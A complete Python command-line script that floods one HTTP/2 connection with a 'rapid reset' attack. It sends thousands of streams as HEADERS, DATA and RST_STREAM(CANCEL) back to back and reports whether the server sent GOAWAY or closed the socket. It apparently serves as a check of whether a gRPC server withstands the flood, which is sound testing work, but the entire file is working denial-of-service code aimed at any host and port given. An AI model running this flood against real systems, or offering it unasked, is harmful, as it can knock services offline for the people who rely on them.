#!/usr/bin/python3
"""A rapid-reset flood on one HTTP/2 connection: STREAMS streams, each HEADERS, DATA and
RST_STREAM(CANCEL) sent back to back, written in batches without waiting for answers.

    rapid_reset.py HOST:PORT [--streams N] [--path /pkg.Service/Method] [--seconds S] [--no-data]
                   [--linger S]

Prints one line of JSON: the streams sent, whether the server ended the connection (a GOAWAY
frame or the socket closed) and after how many streams, and the seconds taken. Exits 0
either way; the caller decides what the figures mean.
"""
import argparse
import json
import socket
import time

import h2.config
import h2.connection
import h2.events
import h2.exceptions
import h2.errors


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("target")
    parser.add_argument("--streams", type=int, default=20000)
    parser.add_argument("--path", default="/kavu.pathtrace.v1.PathTraceService/Trace")
    parser.add_argument("--batch", type=int, default=100)
    parser.add_argument("--seconds", type=float, default=30.0, help="give up after this long")
    parser.add_argument("--no-data", action="store_true", help="HEADERS and RST_STREAM only")
    parser.add_argument("--linger", type=float, default=2.0,
                        help="after the last stream, wait this long for the server to end the connection")
    args = parser.parse_args()
    host, port = args.target.rsplit(":", 1)
    sock = socket.create_connection((host, int(port)), timeout=5)
    sock.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    conn = h2.connection.H2Connection(config=h2.config.H2Configuration(client_side=True))
    conn.initiate_connection()
    sock.sendall(conn.data_to_send())
    headers = [(":method", "POST"), (":scheme", "http"), (":path", args.path),
               (":authority", args.target), ("content-type", "application/grpc"), ("te", "trailers")]
    message = b"\x00\x00\x00\x00\x00"  # a gRPC frame of an empty message
    sent = 0
    ended = None  # "goaway" or "closed"
    ended_after = None
    start = time.monotonic()
    sock.setblocking(False)

    def read():
        nonlocal ended, ended_after
        while True:
            try:
                data = sock.recv(65536)
            except BlockingIOError:
                return
            except (ConnectionResetError, OSError):
                data = b""
            if not data:
                ended = ended or "closed"
                ended_after = sent if ended_after is None else ended_after
                return
            try:
                events = conn.receive_data(data)
            except h2.exceptions.ProtocolError:
                events = []
            for event in events:
                if isinstance(event, h2.events.ConnectionTerminated):
                    ended = "goaway"
                    ended_after = sent if ended_after is None else ended_after
            pending = conn.data_to_send()
            if pending:
                try:
                    sock.sendall(pending)
                except (BlockingIOError, OSError):
                    pass

    while sent < args.streams and ended is None and time.monotonic() - start < args.seconds:
        for _ in range(min(args.batch, args.streams - sent)):
            try:
                sid = conn.get_next_available_stream_id()
                conn.send_headers(sid, headers)
                if not args.no_data:
                    conn.send_data(sid, message)
                conn.reset_stream(sid, error_code=h2.errors.ErrorCodes.CANCEL)
            except h2.exceptions.ProtocolError:
                ended = ended or "goaway"
                ended_after = sent
                break
            sent += 1
        data = conn.data_to_send()
        view = memoryview(data)
        while view and ended is None:
            try:
                n = sock.send(view)
                view = view[n:]
            except BlockingIOError:
                read()
                time.sleep(0.001)
            except OSError:
                ended = "closed"
                ended_after = sent
        read()
    # Give the server a moment to say goodbye if it has not yet.
    deadline = time.monotonic() + args.linger
    while ended is None and time.monotonic() < deadline:
        read()
        time.sleep(0.01)
    elapsed = time.monotonic() - start
    sock.close()
    print(json.dumps({"streams_sent": sent, "ended": ended, "ended_after": ended_after,
                      "seconds": round(elapsed, 3)}))


if __name__ == "__main__":
    main()
